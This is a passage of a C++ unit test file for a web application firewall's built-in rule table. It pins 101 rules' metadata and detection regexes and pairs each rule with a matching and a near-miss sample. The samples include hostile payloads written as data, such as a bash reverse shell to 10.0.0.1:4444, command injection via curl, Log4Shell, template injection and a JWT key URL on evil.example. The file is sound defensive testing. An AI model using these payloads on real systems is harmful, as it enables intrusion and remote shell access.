/*
 * Checks the rule list returned by BaselineRules() in two ways: its data against an expected
 * table, and its regular expressions against sample texts. kRows is compared by position, so it
 * fixes both the contents and the order of the list. The samples are looked up by rule id, passed
 * through InspectionCandidate, and then searched with RE2::PartialMatch. The tests hold no state
 * in common, since each one calls BaselineRules() for itself and can run alone or in another
 * order. Adding a rule means updating kRows, kExamples, the fixed size of 101, and the category
 * and severity totals.
 */
#include <gtest/gtest.h>

#include <map>
#include <set>

#include "waf/decode.h"
#include "waf/rule.h"

namespace velnor::waf {
namespace {

// A string literal with its embedded NUL bytes.
#define S(lit) std::string(lit, sizeof(lit) - 1)

// Expected values for one rule, compared with the entry at the same index of BaselineRules().
// Moving a row without moving its rule therefore fails on nearly every column, even when both
// lists hold the same rules.
struct Row {
  const char* id;
  const char* name;
  // The category is stated apart from the id because it can't be derived from it. For example,
  // velnor.ldap.injection counts as "sqli", velnor.esi.injection as "xss", and
  // velnor.protocol.path_traversal_bypass as "lfi".
  const char* category;
  int64_t severity;
  const char* action;
  // Vector equality is sensitive to order, so {"url", "query", "body"} and {"body", "query",
  // "url"} are different expectations even though they name the same fields.
  std::vector<std::string> fields;
  // A null here relaxes only the comparison of the pattern text. The other columns are still
  // checked, and what the pattern finds is covered by the samples in kExamples.
  const char* exact;  // the fixed pattern text, or nullptr where the text is ours
};

// The built-in rule table, field for field.
const Row kRows[] = {
    {"velnor.sqli.union_select", "SQLi-UNION", "sqli", 9, "", {"body", "query"}, R"re((?i)union(?:\s|/\*.*?\*/)+(?:all(?:\s|/\*.*?\*/)+)?select)re"},
    {"velnor.sqli.boolean_logic", "SQLi-OR", "sqli", 8, "", {"body", "query"}, R"re((?i)(?:'(?:\s|/\*.*?\*/)*(?:or|and)(?:\s|/\*.*?\*/)+[0-9]+'?(?:\s|/\*.*?\*/)*(?:=|like|--|#)))re"},
    {"velnor.sqli.drop_table", "SQLi-DROP", "sqli", 10, "", {"body", "query"}, nullptr},
    {"velnor.sqli.insert_into", "SQLi-INSERT", "sqli", 8, "", {"body", "query"}, nullptr},
    {"velnor.xss.script_tag", "XSS-Script", "xss", 8, "", {"body", "query"}, R"re((?i)<script[^>]*>.*?</script>)re"},
    {"velnor.xss.event_handler", "XSS-Event", "xss", 7, "", {"body", "query"}, nullptr},
    {"velnor.xss.javascript_uri", "XSS-Javascript", "xss", 7, "", {"body", "query"}, nullptr},
    {"velnor.xss.data_uri", "XSS-DataURI", "xss", 6, "", {"body", "query"}, nullptr},
    {"velnor.lfi.path_traversal", "LFI-Traversal", "lfi", 8, "", {"url", "query", "body"}, R"re((?i)(?:\.\.[/\\]){2,})re"},
    {"velnor.lfi.etc_passwd", "LFI-Passwd", "lfi", 9, "", {"url", "query", "body"}, nullptr},
    {"velnor.rce.command_injection", "RCE-Command", "rce", 10, "", {"body", "query"}, R"re((?i)(?:;|\|\||&)\s*(?:bash|sh|cmd|powershell|wget|curl|nc|python|perl|ruby)\b)re"},
    {"velnor.rce.backtick_exec", "RCE-Backtick", "rce", 9, "", {"body", "query"}, R"re(`[^`]+`)re"},
    {"velnor.rce.subshell_exec", "RCE-Subshell", "rce", 9, "", {"body", "query"}, R"re(\$\([^)]+\))re"},
    {"velnor.ssrf.internal_services", "SSRF-Internal", "ssrf", 8, "", {"body", "query", "headers"}, nullptr},
    {"velnor.ssrf.cloud_metadata", "SSRF-Cloud", "ssrf", 9, "", {"body", "query", "headers"}, R"re((?i)(?:169\.254\.169\.254|/latest/meta-data))re"},
    {"velnor.scanner.paths", "Scanner-Paths", "scanner", 6, "", {"url", "query"}, nullptr},
    {"velnor.scanner.user_agent", "Scanner-UserAgent", "scanner", 7, "", {"headers"}, nullptr},
    {"velnor.recon.paths", "Recon-Paths", "recon", 5, "", {"url", "query"}, nullptr},
    {"velnor.disclosure.sensitive_files", "Disclosure-Files", "disclosure", 9, "", {"url", "query", "body"}, nullptr},
    {"velnor.auth.bypass", "Auth-Bypass", "auth", 8, "", {"body", "query"}, nullptr},
    {"velnor.bot.user_agent", "Bot-UserAgent", "bot", 4, "", {"headers"}, nullptr},
    {"velnor.protocol.null_byte", "Protocol-NullByte", "protocol", 6, "", {"body", "query", "headers"}, R"re(\x00)re"},
    {"velnor.anomaly.crlf", "Anomaly-CRLF", "anomaly", 7, "", {"body", "query", "headers"}, R"re((?:\r?\n)(?:[a-zA-Z0-9-]+)\s*:)re"},
    {"velnor.auth.jwt_alg_none", "Auth-JWT-AlgNone", "auth", 9, "", {"headers", "body", "query"}, R"re(eyJhbGciOiJub25lIn0)re"},
    {"velnor.auth.null_bearer", "Auth-NullBearer", "auth", 7, "", {"headers", "body", "query"}, nullptr},
    {"velnor.smuggling.transfer_encoding_obfuscation", "Smuggle-TE-Obfuscation", "smuggling", 8, "", {"headers"}, R"re((?i)\b(?:identity[\s,]+chunked|chunked[\s,]+identity|gzip[\s,]+chunked|chunked[\s,]+gzip|deflate[\s,]+chunked|chunked[\s,]+deflate)\b)re"},
    {"velnor.smuggling.nested_request", "Smuggle-NestedRequest", "smuggling", 9, "", {"body"}, nullptr},
    {"velnor.smuggling.negative_content_length", "Smuggle-NegCL", "smuggling", 8, "", {"headers", "body"}, nullptr},
    {"velnor.rce.log4shell", "RCE-Log4Shell", "rce", 10, "", {"body", "query", "headers"}, R"re(\$\{\s*(?:jndi|lower|upper):)re"},
    {"velnor.rce.spring4shell", "RCE-Spring4Shell", "rce", 10, "", {"body", "query"}, nullptr},
    {"velnor.sqli.time_based", "SQLi-TimeBased", "sqli", 9, "", {"body", "query"}, nullptr},
    {"velnor.sqli.nosql_operator", "SQLi-NoSQL", "sqli", 9, "", {"body", "query"}, nullptr},
    {"velnor.sqli.function_calls", "SQLi-FunctionCalls", "sqli", 7, "", {"body", "query"}, nullptr},
    {"velnor.sqli.information_schema", "SQLi-InformationSchema", "sqli", 8, "", {"body", "query"}, nullptr},
    {"velnor.xss.svg", "XSS-SVG", "xss", 8, "", {"body", "query"}, nullptr},
    {"velnor.xss.html5", "XSS-HTML5", "xss", 8, "", {"body", "query"}, nullptr},
    {"velnor.xss.css_expression", "XSS-CSS-Expression", "xss", 7, "", {"body", "query"}, nullptr},
    {"velnor.ssti.jinja2", "SSTI-Jinja2", "ssti", 9, "", {"body", "query"}, nullptr},
    {"velnor.ssti.freemarker", "SSTI-Freemarker", "ssti", 9, "", {"body", "query"}, nullptr},
    {"velnor.xxe.entity", "XXE-Entity", "xxe", 9, "", {"body", "query"}, nullptr},
    {"velnor.xxe.file", "XXE-File", "xxe", 8, "", {"body", "query"}, nullptr},
    {"velnor.deserialize.java", "Deserialize-Java", "deserialization", 9, "", {"body", "query"}, nullptr},
    {"velnor.deserialize.php", "Deserialize-PHP", "deserialization", 8, "", {"body", "query"}, nullptr},
    {"velnor.webshell.php", "Webshell-PHP", "webshell", 9, "", {"body", "query"}, nullptr},
    {"velnor.lfi.php_wrappers", "LFI-PHP-Wrappers", "lfi", 8, "", {"body", "query"}, nullptr},
    {"velnor.openredirect.scheme", "OpenRedirect", "openredirect", 6, "", {"body", "query", "headers"}, nullptr},
    {"velnor.smuggling.multiple_content_length", "Smuggle-MultipleCL", "smuggling", 8, "", {"headers"}, R"re(\b\d+\s*,\s*\d+\b)re"},
    {"velnor.ssti.smarty", "SSTI-Smarty", "ssti", 9, "", {"body", "query"}, nullptr},
    {"velnor.ssti.twig", "SSTI-Twig", "ssti", 9, "", {"body", "query"}, nullptr},
    {"velnor.ssti.velocity", "SSTI-Velocity", "ssti", 9, "", {"body", "query"}, nullptr},
    {"velnor.ssti.mako", "SSTI-Mako", "ssti", 9, "", {"body", "query"}, nullptr},
    {"velnor.deserialize.python", "Deserialize-Python", "deserialization", 8, "", {"body", "query"}, nullptr},
    {"velnor.deserialize.dotnet", "Deserialize-.NET", "deserialization", 8, "", {"body", "query"}, nullptr},
    {"velnor.webshell.generic", "Webshell-Generic", "webshell", 8, "", {"body", "query"}, nullptr},
    {"velnor.rce.php_functions", "RCE-PHP-Functions", "rce", 8, "", {"body", "query"}, nullptr},
    {"velnor.lfi.windows", "LFI-Windows", "lfi", 7, "", {"body", "query"}, nullptr},
    {"velnor.ldap.injection", "LDAP-Injection", "sqli", 7, "", {"body", "query"}, nullptr},
    {"velnor.xpath.injection", "XPath-Injection", "sqli", 6, "", {"body", "query"}, nullptr},
    {"velnor.rce.shellshock", "RCE-Shellshock", "rce", 10, "", {"headers", "body"}, nullptr},
    {"velnor.rce.windows_cmd", "RCE-Windows-Cmd", "rce", 9, "", {"body", "query"}, nullptr},
    {"velnor.rce.python_eval", "RCE-Python-Eval", "rce", 9, "", {"body", "query"}, nullptr},
    {"velnor.lfi.php_filter_chain", "LFI-PHP-Filter-Chain", "lfi", 8, "", {"body", "query"}, nullptr},
    {"velnor.ssti.ognl", "SSTI-OGNL", "ssti", 9, "", {"body", "query"}, nullptr},
    {"velnor.ssti.el", "SSTI-EL", "ssti", 8, "", {"body", "query"}, nullptr},
    {"velnor.deserialize.php_object", "Deserialize-PHP-Object", "deserialization", 9, "", {"body", "query"}, nullptr},
    {"velnor.deserialize.prototype_pollution", "Deserialize-Prototype-Pollution", "deserialization", 9, "", {"body", "query"}, nullptr},
    {"velnor.auth.jwt_kid_injection", "Auth-JWT-Kid-Injection", "auth", 9, "", {"headers", "body", "query"}, nullptr},
    {"velnor.auth.jwt_jku_x5u", "Auth-JWT-JKU-X5U", "auth", 8, "", {"headers", "body", "query"}, nullptr},
    {"velnor.protocol.webdav", "Protocol-WebDAV", "protocol", 7, "", {"method"}, R"re((?i)^(PROPFIND|PROPPATCH|MKCOL|COPY|MOVE|LOCK|UNLOCK|REPORT|VERSION-CONTROL|CHECKIN|CHECKOUT|UNCHECKOUT|MKWORKSPACE|BASELINE-CONTROL|UPDATE|LABEL|MERGE)$)re"},
    {"velnor.ssti.nodejs", "SSTI-NodeJS", "ssti", 9, "", {"body", "query"}, nullptr},
    {"velnor.rce.obfuscated", "RCE-Obfuscated", "rce", 9, "", {"body", "query"}, nullptr},
    {"velnor.graphql.probe", "GraphQL-Probe-DoS", "anomaly", 6, "log", {"body", "query"}, R"re((?i)(?:__schema\s*\{|__type\s*\(|\b[a-zA-Z0-9_]+\s*:\s*[a-zA-Z0-9_]+\s*\(.*?\){5,}))re"},
    {"velnor.esi.injection", "ESI-Injection", "xss", 8, "", {"body", "query", "headers"}, nullptr},
    {"velnor.auth.host_poisoning", "Host-Header-Poisoning", "auth", 7, "", {"headers"}, nullptr},
    {"velnor.ssrf.obfuscated_ip", "SSRF-Obfuscated-IP", "ssrf", 9, "", {"body", "query", "headers"}, R"re((?i)(?:2130706433|2852039166|0x7f000001|017700000001|\[::ffff:127\.0\.0\.1\]|\[::ffff:169\.254\.169\.254\]))re"},
    {"velnor.api.mass_assignment", "REST-Mass-Assignment", "anomaly", 7, "log", {"body"}, R"re((?i)"(?:is_admin|is_superuser|user_role|account_type|permissions)"\s*:\s*(?:true|1|"admin"|"superuser"|"root"|\["\*"\]))re"},
    {"velnor.protocol.path_traversal_bypass", "Path-Traversal-Bypass", "lfi", 8, "", {"url", "query"}, nullptr},
    {"velnor.deserialize.polymorphic_json", "Deserialize-Polymorphic-JSON", "deserialization", 9, "", {"body", "query"}, nullptr},
    {"velnor.deserialize.yaml", "Deserialize-YAML", "deserialization", 9, "", {"body", "query"}, nullptr},
    {"velnor.deserialize.query_prototype_pollution", "Query-Prototype-Pollution", "deserialization", 8, "", {"query"}, nullptr},
    {"velnor.xss.csti_framework", "CSTI-Framework-Template", "xss", 8, "", {"body", "query"}, nullptr},
    {"velnor.upload.dangerous_extension", "Upload-Dangerous-Extension", "webshell", 8, "", {"body", "headers"}, nullptr},
    {"velnor.scanner.infra_devops", "Infra-DevOps-Probing", "scanner", 6, "", {"url", "query"}, nullptr},
    {"velnor.protocol.method_abuse", "Protocol-Method-Abuse", "protocol", 7, "", {"method"}, R"re(^(TRACE|CONNECT|DEBUG|PURGE|BAN)$)re"},
    {"velnor.sqli.nosql_advanced", "NoSQL-Search-Script-Injection", "sqli", 9, "", {"body", "query"}, nullptr},
    {"velnor.xxe.parameter_entity", "XXE-Parameter-Entity", "xxe", 9, "", {"body", "query"}, nullptr},
    {"velnor.anomaly.oast_callback", "OAST-Callback", "anomaly", 8, "", {"body", "query", "headers"}, nullptr},
    {"velnor.auth.jwt_alg_confusion", "JWT-AlgConfusion", "auth", 8, "", {"headers", "body", "query"}, R"re(eyJhbGciOiJIUzI1NiJ9|eyJhbGciOiJIUzM4NCJ9|eyJhbGciOiJIUzUxMiJ9)re"},
    {"velnor.rce.php_cgi_arg_injection", "PHP-CGI-Arg-Injection", "rce", 9, "", {"url", "query", "body"}, nullptr},
    {"velnor.rce.spring_cloud_function_spel", "Spring-Cloud-Function-SpEL", "rce", 9, "", {"headers", "body", "query"}, nullptr},
    {"velnor.smuggling.websocket_upgrade", "WebSocket-Upgrade-Smuggling", "smuggling", 7, "", {"headers"}, R"re((?i)Sec-WebSocket-Key\s*:\s*(?:[A-Za-z0-9+/=]{0,23}$|[A-Za-z0-9+/=]{25,}|[A-Za-z0-9+/=]*[^A-Za-z0-9+/=\s])|Sec-WebSocket-Version\s*:\s*(?:1$|0$|[2-9]$|1[0-2]$|1[4-9]$|[2-9][0-9]$|[1-9]\d{2,}$|13\.\S|13\s\S|13[^\s13].|13\s$|.*\s\s|.*[^0-9\s]))re"},
    {"velnor.smuggling.h2_preface", "H2-Preface", "smuggling", 6, "", {"body", "query", "url", "headers"}, R"re(PRI \* HTTP/2\.0(?:\r?\n){2}SM)re"},
    {"velnor.smuggling.h2c_upgrade", "H2C-Upgrade", "smuggling", 7, "", {"headers"}, nullptr},
    {"velnor.smuggling.http2_settings", "HTTP2-Settings-Header", "smuggling", 7, "", {"headers"}, nullptr},
    {"velnor.smuggling.h2_pseudo_header", "H2-PseudoHeader", "smuggling", 7, "", {"body", "query"}, R"re((?:\r?\n|^)\s*:(?:method|path|authority|scheme)\s*:)re"},
    {"velnor.auth.bola_cross_tenant", "BOLA-CrossTenant", "auth", 8, "log", {"url", "headers"}, nullptr},
    {"velnor.auth.mass_assignment.password_hash", "MassAssignment-PasswordHash", "auth", 6, "log", {"body"}, nullptr},
    {"velnor.auth.mass_assignment.csrf_token", "MassAssignment-CSRFToken", "auth", 6, "log", {"body"}, nullptr},
    {"velnor.auth.mass_assignment.supervisor_pin_hash", "MassAssignment-SupervisorPINHash", "auth", 6, "log", {"body"}, nullptr},
    {"velnor.auth.mass_assignment.mfa_secret", "MassAssignment-MFASecret", "auth", 6, "log", {"body"}, nullptr},
    {"velnor.auth.mass_assignment.server_timestamps", "MassAssignment-ServerTimestamps", "auth", 5, "log", {"body"}, nullptr},
};

// Walks the rules and kRows in step and compares them column by column, while tallying ids,
// categories, severities and "log" actions from the rules themselves. The totals at the end are
// written out by hand rather than computed from kRows, so an edit that changes a rule and its row
// together still has to be confirmed there.
TEST(BuiltinRules, EqualTheTable) {
  std::vector<Rule> rules = BaselineRules();
  // This has to be an ASSERT, because the loop below runs to rules.size() and uses the same index
  // on kRows. With more rules than rows, continuing would read past the end of the array.
  ASSERT_EQ(rules.size(), std::size(kRows));
  // A set drops repeats, so its final size reveals whether two rules carry the same id.
  std::set<std::string> ids;
  std::map<std::string, int> categories;
  std::map<int64_t, int> severities;
  int logs = 0;
  for (size_t i = 0; i < rules.size(); ++i) {
    const Rule& r = rules[i];
    const Row& row = kRows[i];
    // Adds the row's id to any failure reported in this pass. The EXPECT checks carry on after a
    // mismatch, so one run can report several wrong columns in several rows, and the id tells them
    // apart.
    SCOPED_TRACE(row.id);
    EXPECT_EQ(r.id, row.id);
    EXPECT_EQ(r.name, row.name);
    EXPECT_EQ(r.category, row.category);
    EXPECT_EQ(r.severity, row.severity);
    EXPECT_EQ(r.action, row.action);
    EXPECT_EQ(r.fields, row.fields);
    // Priority and definition have no column in Row because the same value is expected of every
    // built-in rule: priority 0 and no definition.
    EXPECT_EQ(r.priority, 0);
    EXPECT_EQ(r.definition, nullptr);
    // Descriptions are only required to be present here. The exact wording is sampled for two
    // rules after the loop.
    EXPECT_FALSE(r.description.empty());
    if (row.exact != nullptr) {
      // Stops the test before the next line dereferences a null pattern.
      ASSERT_NE(r.pattern, nullptr);
      // pattern() gives back the source text the RE2 was built from, so this is a comparison of
      // text and not of meaning. Rewriting an expression into an equivalent one, or moving its
      // (?i) flag, fails here even if it finds the same input.
      EXPECT_EQ(r.pattern->pattern(), row.exact);
    }
    // Comparing two booleans checks both directions at once: velnor.auth.bola_cross_tenant must
    // have no pattern, and any other rule must have one. The sample test relies on this when it
    // skips rules without a pattern, since otherwise a rule that lost its pattern would be passed
    // over there unnoticed.
    EXPECT_EQ(r.pattern == nullptr, r.id == "velnor.auth.bola_cross_tenant");
    ids.insert(r.id);
    categories[r.category]++;
    severities[r.severity]++;
    if (r.action == "log") ++logs;
  }
  // Ids must be unique because the tests below load the rules into maps keyed by id, where a later
  // duplicate would silently replace the earlier rule.
  EXPECT_EQ(ids.size(), rules.size());
  // The eight are velnor.graphql.probe, velnor.api.mass_assignment, velnor.auth.bola_cross_tenant
  // and the five velnor.auth.mass_assignment rules.
  EXPECT_EQ(logs, 8);
  // The maps are compared whole, so a misspelt category fails twice over: as an unexpected key and
  // as a count that is one short. The 18 counts add up to 101, the size of the rule list, which is
  // a quick check after editing them.
  std::map<std::string, int> want_categories = {
      {"auth", 13},        {"rce", 12},       {"sqli", 11},  {"xss", 9},      {"smuggling", 9},
      {"ssti", 9},         {"deserialization", 9},           {"lfi", 6},      {"anomaly", 4},
      {"ssrf", 3},         {"scanner", 3},    {"protocol", 3}, {"xxe", 3},    {"webshell", 3},
      {"recon", 1},        {"disclosure", 1}, {"bot", 1},    {"openredirect", 1}};
  EXPECT_EQ(categories, want_categories);
  // Keys are severities and values are the number of rules at that severity. These counts must
  // also add up to 101: 5 + 34 + 30 + 17 + 12 + 2 + 1. Changing the severity of one rule moves two
  // entries, one down and one up.
  std::map<int64_t, int> want_severities = {{10, 5}, {9, 34}, {8, 30}, {7, 17}, {6, 12}, {5, 2}, {4, 1}};
  EXPECT_EQ(severities, want_severities);
  // Both description checks go by position: index 0 is velnor.sqli.union_select and index 21 is
  // velnor.protocol.null_byte. Inserting a rule ahead of either one means adjusting the index
  // here.
  EXPECT_EQ(rules[0].description, "SQL injection via UNION SELECT");
  EXPECT_EQ(rules[21].description, "Detects invalid null byte character sequences in requests");
}

// Changes one returned list, then asks for another and expects it to be untouched. This fixes the
// contract that callers own what they get and may edit it, while the costly part, the compiled
// expressions, is not built again for each call.
TEST(BuiltinRules, EachCallIsAFreshCopy) {
  std::vector<Rule> a = BaselineRules();
  // One edit inside an element and one to the length of the list, so that sharing of either the
  // rules or the vector would show up in b.
  a[0].name = "changed";
  a.pop_back();
  std::vector<Rule> b = BaselineRules();
  EXPECT_EQ(b.size(), 101u);
  EXPECT_EQ(b[0].name, "SQLi-UNION");
  // Compares the pattern handles and not their text, so equal but separately compiled expressions
  // would fail. Index 1 still exists in a after the pop_back, and its row in kRows requires a
  // pattern, so this is not a comparison of two nulls.
  EXPECT_EQ(a[1].pattern, b[1].pattern) << "compiled patterns are shared";
}

// Sample texts for one rule, found by id, so the order of kExamples is free. The id has to match a
// rule exactly, and there must be as many entries as there are rules.
struct Example {
  const char* id;
  // Holds nullopt only for velnor.auth.bola_cross_tenant, the rule with no pattern to search with.
  // A std::string is needed instead of a C string because it carries its length: S("a\0b") is
  // three bytes, while a plain char pointer would end at "a" and the null byte rule would have
  // nothing to find.
  std::optional<std::string> positive;  // as the rule sees it (decoded)
  // Chosen to lie close to the rule, so that loosening the pattern is noticed. "${JNDI:ldap}"
  // fails only because the log4shell pattern is case-sensitive, and "x\r\n: a" fails only because
  // no header name stands between the line break and the colon.
  std::string negative;
};

// One text each pattern must find and one near miss it must not, tried as
// the engine tries candidates (decoded, then searched unanchored).
const Example kExamples[] = {
    {"velnor.sqli.union_select", S("1 UNION/**/SELECT password"), S("union and select together: unionselect")},
    {"velnor.sqli.boolean_logic", S("' or 1=1--"), S("O'Reilly or 12 others")},
    {"velnor.sqli.drop_table", S("1; DROP/**/TABLE users"), S("drop the table cloth")},
    {"velnor.sqli.insert_into", S("INSERT INTO users (a) VALUES (1)"), S("insert into the form your values")},
    {"velnor.xss.script_tag", S("<script>alert(1)</script>"), S("a script for the play")},
    {"velnor.xss.event_handler", S("<img src=x onerror=alert(1)>"), S("online = true")},
    {"velnor.xss.javascript_uri", S("javascript :alert(1)"), S("javascripts are fun")},
    {"velnor.xss.data_uri", S("data: text/html,<b>"), S("data and text/html")},
    {"velnor.lfi.path_traversal", S("../../etc/x"), S("../a/b")},
    {"velnor.lfi.etc_passwd", S("/etc/passwd"), S("/etc/pass")},
    {"velnor.rce.command_injection", S("a; curl http://x"), S("a; curling")},
    {"velnor.rce.backtick_exec", S("`id`"), S("``")},
    {"velnor.rce.subshell_exec", S("$(id)"), S("$()")},
    {"velnor.ssrf.internal_services", S("http://127.0.0.1/admin"), S("http://203.0.113.5/")},
    {"velnor.ssrf.cloud_metadata", S("http://169.254.169.254/latest"), S("http://169.254.1.1/")},
    {"velnor.scanner.paths", S("/.git/HEAD"), S("/v1/gitlab/hooks")},
    {"velnor.scanner.user_agent", S("User-Agent: Mozilla/5.0 (compatible; Nikto/2.1.6)"), S("User-Agent: Mozilla/5.0 (X11; Linux x86_64) Firefox/120.0")},
    {"velnor.recon.paths", S("/server-status"), S("/server-statusx")},
    {"velnor.disclosure.sensitive_files", S("/app/.env"), S("/app/.environment")},
    {"velnor.auth.bypass", S("admin'--"), S("admin's page")},
    {"velnor.bot.user_agent", S("User-Agent: python-requests/2.31"), S("User-Agent: Mozilla/5.0 Chrome/120")},
    {"velnor.protocol.null_byte", S("a\0b"), S("a0b")},
    {"velnor.anomaly.crlf", S("x\r\nSet-Cookie: a=b"), S("x\r\n: a")},
    {"velnor.auth.jwt_alg_none", S("eyJhbGciOiJub25lIn0.e30."), S("eyJhbGciOiJSUzI1NiJ9.e30.x")},
    {"velnor.auth.null_bearer", S("Authorization: Bearer null"), S("Authorization: Bearer nullable-token-123")},
    {"velnor.smuggling.transfer_encoding_obfuscation", S("Te: gzip, chunked"), S("Te: trailers")},
    {"velnor.smuggling.nested_request", S("a\r\nGET /admin HTTP/1.1"), S("a\r\nGET is a verb")},
    {"velnor.smuggling.negative_content_length", S("Content-Length: -1"), S("Content-Length: 10")},
    {"velnor.rce.log4shell", S("${jndi:ldap://x/a}"), S("${JNDI:ldap}")},
    {"velnor.rce.spring4shell", S("class.module.classLoader.resources"), S("class.module.classloader")},
    {"velnor.sqli.time_based", S("1 AND SLEEP(5)"), S("sleep well (tonight)")},
    {"velnor.sqli.nosql_operator", S("{\"user\":{\"$ne\":null}}"), S("costs $5 net")},
    {"velnor.sqli.function_calls", S("1 union select @@version"), S("the version (2) notes")},
    {"velnor.sqli.information_schema", S("select * from information_schema.tables"), S("information schema")},
    {"velnor.xss.svg", S("<svg onload=alert(1)>"), S("<svg width=10>")},
    {"velnor.xss.html5", S("<video src=x onerror=alert(1)>"), S("<video controls>")},
    {"velnor.xss.css_expression", S("width: expression(alert(1))"), S("a regular expression (regex)")},
    {"velnor.ssti.jinja2", S("{{ ''.__class__.__mro__ }}"), S("{{ name }}")},
    {"velnor.ssti.freemarker", S("<#assign ex=\"freemarker.template.utility.Execute\"?new()>"), S("<#-- comment -->")},
    {"velnor.xxe.entity", S("<!ENTITY xxe SYSTEM \"file:///etc/passwd\">"), S("<!ENTITY copy \"(c)\">")},
    {"velnor.xxe.file", S("file:///etc/hosts"), S("profile://x")},
    {"velnor.deserialize.java", S("rO0ABXNyABFqYXZh"), S("aced the test")},
    {"velnor.deserialize.php", S("a:2:{i:0;s:1:\"a\";}"), S("a:2 ratio")},
    {"velnor.webshell.php", S("eval($_POST['x'])"), S("evaluate the post")},
    {"velnor.lfi.php_wrappers", S("php://input"), S("php is fun")},
    {"velnor.openredirect.scheme", S("next=javascript:alert(1)"), S("next=/home")},
    {"velnor.smuggling.multiple_content_length", S("Content-Length: 5, 6"), S("Content-Length: 56")},
    {"velnor.ssti.smarty", S("{system('id')}"), S("{systems}")},
    {"velnor.ssti.twig", S("{{_self.env.registerUndefinedFilterCallback(\"exec\")}}"), S("{{ self }}")},
    {"velnor.ssti.velocity", S("#set($x=$e.getClass().forName(\"java.lang.Runtime\"))"), S("#set($x = 1)")},
    {"velnor.ssti.mako", S("<%! import os %>"), S("<% x %>")},
    {"velnor.deserialize.python", S("pickle.loads(data)"), S("pickles are sour")},
    {"velnor.deserialize.dotnet", S("AAEAAAD/////AQAAAAAAAAAMAgAAAF9"), S("AAEAAAD")},
    {"velnor.webshell.generic", S("bash -i >& /dev/tcp/10.0.0.1/4444 0>&1"), S("bash is a shell")},
    {"velnor.rce.php_functions", S("call_user_func('system', 'id')"), S("call_user_func('strlen', 'id')")},
    {"velnor.lfi.windows", S("C:\\Windows\\system32"), S("C: drive")},
    {"velnor.ldap.injection", S("*)(uid=*))(|(uid=*"), S("(uid=john)")},
    {"velnor.xpath.injection", S("count(//user)"), S("count(users)")},
    {"velnor.rce.shellshock", S("() { :; }; /bin/id"), S("(x) { y }")},
    {"velnor.rce.windows_cmd", S("cmd.exe /c dir"), S("cmd line")},
    {"velnor.rce.python_eval", S("__import__('os').system('id')"), S("import os")},
    {"velnor.lfi.php_filter_chain", S("php://filter/convert.base64-encode/resource=index.php"), S("php://filter")},
    {"velnor.ssti.ognl", S("%{@java.lang.Runtime@getRuntime().exec('id')}"), S("%{name}")},
    {"velnor.ssti.el", S("${facesContext.externalContext}"), S("${name}")},
    {"velnor.deserialize.php_object", S("O:8:\"stdClass\":1:{s:1:\"a\";s:1:\"b\";}"), S("O:8 and more")},
    {"velnor.deserialize.prototype_pollution", S("{\"__proto__\":{\"admin\":true}}"), S("{\"proto\":{\"admin\":true}}")},
    {"velnor.auth.jwt_kid_injection", S("{\"kid\":\"../../dev/null\"}"), S("{\"kid\":\"key-1\"}")},
    {"velnor.auth.jwt_jku_x5u", S("{\"jku\":\"https://evil.example/jwks.json\"}"), S("{\"jku\":\"key-1\"}")},
    {"velnor.protocol.webdav", S("propfind"), S("PROPFINDX")},
    {"velnor.ssti.nodejs", S("{{ process.mainModule.require('child_process') }}"), S("{{ process }}")},
    {"velnor.rce.obfuscated", S("a;w'h'o'a'm'i"), S("a; who am i")},
    {"velnor.graphql.probe", S("{__schema{types{name}}}"), S("{user{name}}")},
    {"velnor.esi.injection", S("<esi:include src=\"http://x/\"/>"), S("<esi>")},
    {"velnor.auth.host_poisoning", S("X-Forwarded-Host: 127.0.0.1"), S("X-Forwarded-Host: vpn.example.com")},
    {"velnor.ssrf.obfuscated_ip", S("http://2130706433/"), S("http://213070643/")},
    {"velnor.api.mass_assignment", S("{\"is_admin\": true}"), S("{\"is_admin\": false}")},
    {"velnor.protocol.path_traversal_bypass", S("/a/..;/admin"), S("/a/b;c/d")},
    {"velnor.deserialize.polymorphic_json", S("{\"@type\":\"com.sun.rowset.JdbcRowSetImpl\"}"), S("{\"@type\":\"person\"}")},
    {"velnor.deserialize.yaml", S("!!python/object/apply:os.system"), S("!!str value")},
    {"velnor.deserialize.query_prototype_pollution", S("__proto__[admin]"), S("proto[admin]")},
    {"velnor.xss.csti_framework", S("{{constructor.constructor('alert(1)')()}}"), S("{{ user.name }}")},
    {"velnor.upload.dangerous_extension", S("filename=\"shell.php\""), S("filename=\"photo.png\"")},
    {"velnor.scanner.infra_devops", S("/docker-compose.yml"), S("/compose/notes")},
    {"velnor.protocol.method_abuse", S("TRACE"), S("trace")},
    {"velnor.sqli.nosql_advanced", S("SLAVEOF 10.0.0.1 6379"), S("slave of none")},
    {"velnor.xxe.parameter_entity", S("<!ENTITY % dtd SYSTEM \"http://x/\">"), S("<!ENTITY copy \"(c)\">")},
    {"velnor.anomaly.oast_callback", S("http://abc123.oastify.com/"), S("http://notoastify.com/")},
    {"velnor.auth.jwt_alg_confusion", S("eyJhbGciOiJIUzI1NiJ9.e30.x"), S("eyJhbGciOiJSUzI1NiJ9.e30.x")},
    {"velnor.rce.php_cgi_arg_injection", S("-d allow_url_include=1"), S("-dallowance")},
    {"velnor.rce.spring_cloud_function_spel", S("T(java.lang.Runtime).getRuntime().exec(\"id\")"), S("T(java.util.List)")},
    {"velnor.smuggling.websocket_upgrade", S("Sec-WebSocket-Version: 8"), S("Sec-WebSocket-Version: 13")},
    {"velnor.smuggling.h2_preface", S("PRI * HTTP/2.0\r\n\r\nSM"), S("PRI * HTTP/2.0 SM")},
    {"velnor.smuggling.h2c_upgrade", S("Upgrade: h2c"), S("Upgrade: websocket")},
    {"velnor.smuggling.http2_settings", S("HTTP2-Settings: AAMAAABkAAQAAP__"), S("HTTP2 settings")},
    {"velnor.smuggling.h2_pseudo_header", S("x\n:method: GET"), S("x: method")},
    {"velnor.auth.bola_cross_tenant", std::nullopt, S("/v1/nodes/n1")},
    {"velnor.auth.mass_assignment.password_hash", S("{\"password_hash\": \"x\"}"), S("{\"password\": \"x\"}")},
    {"velnor.auth.mass_assignment.csrf_token", S("{\"csrf_token\":\"x\"}"), S("{\"csrf\":\"x\"}")},
    {"velnor.auth.mass_assignment.supervisor_pin_hash", S("{\"supervisor_pin_hash\":\"x\"}"), S("{\"supervisor_pin\":\"x\"}")},
    {"velnor.auth.mass_assignment.mfa_secret", S("{\"mfa_secret\" : \"x\"}"), S("{\"MFA_SECRET\":\"x\"}")},
    {"velnor.auth.mass_assignment.server_timestamps", S("{\"created_at\":\"x\"}"), S("{\"created\":\"x\"}")},
};

// Indexes the rules by id, then requires each pattern to find its positive sample and to miss its
// negative one. This is the only test that looks at what a pattern finds when its row in kRows
